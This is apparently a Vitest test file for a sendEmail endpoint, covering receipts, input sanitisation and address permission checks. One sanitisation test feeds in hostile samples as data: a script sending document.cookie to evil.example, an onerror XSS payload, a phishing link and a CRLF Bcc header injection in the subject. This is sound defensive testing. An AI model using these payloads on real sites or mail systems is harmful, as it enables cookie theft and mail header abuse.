/*
 * Checks the sendEmail call end to end against a started test server, reading results from the
 * server's outbox. Three users are made once and shared: one with a Google address, one with an
 * unverified address and one with a phone number only. The outbox is also shared and grows from
 * test to test, so tests take the newest mail or compare counts. The cases follow the handler's
 * order: address, verification, then text.
 */
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { errorCode, postJson } from "../../testing/http";
import { startTestServer, type TestServer, type TestUser } from "../../testing/testServer";

let server: TestServer;
let verified: TestUser;
let unverified: TestUser;
let phoneOnly: TestUser;

beforeAll(async () => {
  server = await startTestServer();
  verified = await server.createGoogleUser("amaka.obi@example.com", "Amaka Obi");
  unverified = await server.createUser({ email: "tunde@example.com" });
  phoneOnly = await server.createPhoneUser("+2348030000001");
});
afterAll(() => server.close());

const send = (user: TestUser, body: Record<string, unknown>) =>
  postJson(server.baseUrl, "/api/v1/rpc/sendEmail", body, user.idToken);

const RECEIPT =
  "<h2>Incident Report Logged (#INC-482913)</h2><p>Your <strong>Robbery</strong> report has been logged and shared with the ZV safety network.</p><p>Location: Ikoyi &amp; Obalende</p><p>Thank you for helping keep your community safe.</p>";

const emailsTo = async (address: string) =>
  (await server.outbox()).filter((m) => m.channel === "email" && m.to === address);

describe("sendEmail", () => {
  it("sends a receipt to the caller's own verified address in the stand-in's own markup", async () => {
    // Spaces and letter case are ignored when the address is compared with the account's, and the
    // mail goes to the address as the account holds it.
    const answer = await send(verified, {
      email: " Amaka.Obi@Example.com ",
      subject: "ZV Incident Report Confirmed (#INC-482913)",
      html: RECEIPT,
    });
    expect(answer).toEqual({ status: 200, body: { sent: true } });
    const [mail] = await emailsTo("amaka.obi@example.com");
    expect(mail?.subject).toBe("ZV Incident Report Confirmed (#INC-482913)");
    // Each block tag becomes a line break and blank lines are dropped, so the heading and three
    // paragraphs come out as exactly four lines.
    expect(mail?.meta.text).toBe(
      [
        "Incident Report Logged (#INC-482913)",
        "Your Robbery report has been logged and shared with the ZV safety network.",
        "Location: Ikoyi & Obalende",
        "Thank you for helping keep your community safe.",
      ].join("\n"),
    );
    // The entity is decoded to a plain ampersand for the text and escaped once for the body, so it
    // must not show up doubly escaped.
    expect(mail?.body).toContain("<p>Location: Ikoyi &amp; Obalende</p>");
    expect(mail?.body).not.toContain("<strong>");
  });

  it("keeps only the text of markup a request carries, so nothing it sends can run or link", async () => {
    const html = [
      '<p onclick="steal()">Hello<script>fetch("https://evil.example/?c="+document.cookie)</script></p>',
      '<img src=x onerror="alert(1)"><a href="https://evil.example/login">Verify your account</a>',
      "<style>p{display:none}</style><!-- hidden -->&lt;b&gt;bold?&lt;/b&gt; &#60;i&#62;",
    ].join("");
    expect(
      (
        await send(verified, {
          email: "amaka.obi@example.com",
          subject: "<b>Hi</b>\r\nBcc: x@evil.example",
          html,
        })
      ).status,
    ).toBe(200);
    // The receipt test mailed this address too, so the last entry is the one sent here.
    const mail = (await emailsTo("amaka.obi@example.com")).at(-1)!;
    for (const markup of ["<script", "<img", "<a ", "onclick", "onerror", "<style", "<b>", "<i>", "hidden"]) {
      expect(mail.body).not.toContain(markup);
    }
    expect(mail.body).toContain("Verify your account");
    // Entities are decoded only after tags are stripped, so these become literal angle brackets in
    // the text and are escaped again in the body.
    expect(mail.body).toContain("&lt;b&gt;bold?&lt;/b&gt; &lt;i&gt;");
    // The line break splits the subject into two lines, which are joined with a space, so no
    // second header line can form.
    expect(mail.subject).toBe("Hi Bcc: x@evil.example");
  });

  // Users are passed as functions because this table is built before beforeAll has assigned them.
  it.each([
    ["another person's address", () => verified, "tunde@example.com", 403, "permission-denied"],
    ["an address not yet verified", () => unverified, "tunde@example.com", 400, "failed-precondition"],
    ["an account without an address", () => phoneOnly, "someone@example.com", 403, "permission-denied"],
  ])("refuses %s and sends nothing", async (_case, user, email, status, code) => {
    const before = (await server.outbox()).length;
    const answer = await send(user(), { email, subject: "Receipt", html: "<p>Your report was logged.</p>" });
    expect({ status: answer.status, code: errorCode(answer) }).toEqual({ status, code });
    expect((await server.outbox()).length).toBe(before);
  });

  it("refuses a message whose markup holds no text", async () => {
    const answer = await send(verified, {
      email: "amaka.obi@example.com",
      subject: "Receipt",
      html: "<img src=x><br>",
    });
    // The image is stripped and the break leaves only blank lines, so no paragraph remains.
    expect(errorCode(answer)).toBe("invalid-argument");
  });
});
